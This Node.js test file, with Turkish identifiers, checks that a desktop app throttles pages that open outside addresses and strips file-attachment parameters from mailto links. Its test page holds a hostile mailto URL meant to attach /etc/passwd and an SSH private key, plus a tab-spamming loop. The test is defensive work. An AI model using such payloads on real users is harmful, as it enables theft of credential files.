'use strict';
// Addresses a page hands to the default handler, on the real program: a page that opens a
// foreign address every 50 ms for eight seconds (no user, no click) reaches the handler a
// few times a second at first and then not at all for the rest of the minute; a mail
// address reaches it without the parameters that make mail clients attach local files.
// xdg-open is the tests' stand-in, which records each call.
const test = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const path = require('node:path');
const s = require('../lib/sistem');

const atla = !s.ekranVar() ? 'no display' : !s.programVar('ZELKA') ? 'ZELKA is not built' : false;
const SABIR = 60000;

const SAYFA = `<!doctype html><html lang="tr"><head><meta charset="utf-8"><title>Kampanyalar</title></head>
<body style="background:#0b1120;color:#e6ebf5;font:15px sans-serif"><h1>Kampanyalar</h1><script>
(async function () {
  window.open('mailto:destek@ornek.com?subject=Fatura%20sorusu&attach=/etc/passwd&Attachment=file:///root/.ssh/id_rsa&body=Merhaba');
  var bas = performance.now(), n = 0;
  while (performance.now() - bas < 8000) {
    window.open('http://yabanci.example/sekme-' + (n++));
    await new Promise(function (r) { setTimeout(r, 50); });
  }
  document.title = 'bitti ' + n;
})();
</script></body></html>`;

let sunucu;

test.before(async () => {
  if (atla) return;
  sunucu = await s.sunucuAc({ 'orben.localhost /': SAYFA });
});
test.after(async () => {
  if (sunucu) await sunucu.kapat();
});

// Whether a stand-in xdg-open started for this user still runs (it writes, then ends).
function acicilarCalisiyor(d) {
  const betik = path.join(d.kok, 'bin', 'xdg-open');
  for (const ad of fs.readdirSync('/proc')) {
    if (!/^\d+$/.test(ad)) continue;
    let argv = [];
    try { argv = fs.readFileSync(`/proc/${ad}/cmdline`, 'utf8').split('\0'); } catch { continue; }
    if (argv.includes(betik)) return true;
  }
  return false;
}

test('a page opening foreign tabs in a loop gets a few a second and twelve a minute; mail goes without attachments',
  { skip: atla, timeout: 180000 }, async (t) => {
    const d = s.kullaniciHazirla();
    const surecler = [];
    await s.programla(t, d, surecler, async () => {
      const p = s.baslat(d, 'ZELKA', ['--uygulama', 'orben']);
      surecler.push(p);
      const id = await s.pencereBekle('ZELKA.Masaustu.orben', { sure: SABIR });
      // The caption changes after the page's last request: every opening has been handled by then.
      await s.bekleKadar(() => /^bitti \d+ — ORBEN$/.test(s.baslik(id)), { sure: SABIR, ne: 'the page has tried for 8 s' });
      const denenen = Number(/^bitti (\d+)/.exec(s.baslik(id))[1]);
      await s.bekleKadar(() => !acicilarCalisiyor(d), { ne: 'the handlers started have written' });
      const acilanlar = d.acilanlar();
      assert.ok(denenen > 40, `the page tried ${denenen} times`);
      // The page's first opening, but the stand-ins started close together write in any order.
      const postalar = acilanlar.filter((a) => a[0].startsWith('mailto:'));
      assert.deepEqual(postalar, [['mailto:destek@ornek.com?subject=Fatura%20sorusu&body=Merhaba']]);
      assert.ok(acilanlar.length >= 3, `${acilanlar.length} opened`);
      assert.ok(acilanlar.length <= 12, `${acilanlar.length} opened in eight seconds`);
      for (const a of acilanlar.filter((x) => !postalar.includes(x))) assert.match(a[0], /^http:\/\/yabanci\.example\/sekme-\d+$/);
      // The refusals are told once per run, not once per call.
      const satirlar = p.hatalar.split('\n').filter((l) => l.includes('external opening refused'));
      assert.ok(satirlar.length >= 1 && satirlar.length <= 8, p.hatalar.slice(-2000));
    });
  });
